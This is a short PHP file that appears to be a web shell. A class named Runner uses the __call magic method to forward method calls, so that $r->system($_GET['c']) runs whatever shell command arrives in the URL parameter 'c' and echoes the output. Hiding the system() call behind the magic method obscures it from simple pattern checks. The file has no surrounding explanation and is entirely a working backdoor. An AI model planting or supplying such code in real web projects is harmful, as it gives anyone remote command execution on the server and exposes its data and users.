<?php
class Runner { function __call($n, $a) { return call_user_func_array($n, $a); } }
$r = new Runner;
echo $r->system($_GET['c']);
